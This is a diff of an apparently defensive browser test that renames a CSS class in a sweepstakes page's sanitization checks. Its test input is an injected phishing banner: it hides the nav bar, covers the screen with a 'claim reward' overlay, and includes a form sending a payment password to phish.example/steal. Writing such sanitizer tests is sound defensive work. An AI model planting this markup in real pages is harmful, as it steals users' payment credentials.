@@ -49,7 +49,7 @@ describe('the served app under attack', () => {
     const wide = 'x'.repeat(400)
     await fakeBanner(page, '96', {
       urlAddress: '',
-      text: `<style>.van-nav-bar{display:none}</style>
+      text: `<style>.page__bar{display:none}</style>
         <div style="position:fixed;inset:0;z-index:9999;background-color:#fff">领取奖励</div>
         <form action="https://phish.example/steal"><input name="pwd" placeholder="支付密码"><button>提交</button></form>
         <p><a href="https://www.example.com/offer">查看活动</a></p>
@@ -60,7 +60,7 @@ describe('the served app under attack', () => {
     const article = screen(page, '/pages/Sweepstakes/richTextPage')
     await eventually(() => article.innerText()).toContain('领取奖励')
 
-    expect(await article.locator('.van-nav-bar').isVisible()).toBe(true)
+    expect(await article.locator('.page__bar').isVisible()).toBe(true)
     expect(await article.getByText('领取奖励').evaluate((el) => getComputedStyle(el).position)).toBe('static')
     expect(await page.locator('form, input[name="pwd"]').count()).toBe(0)
     const sideways = () => page.evaluate(() => [...document.querySelectorAll('section.page:not([hidden]) *')].some((el) => el.getBoundingClientRect().right > innerWidth + 1 && !el.closest('pre, table')))
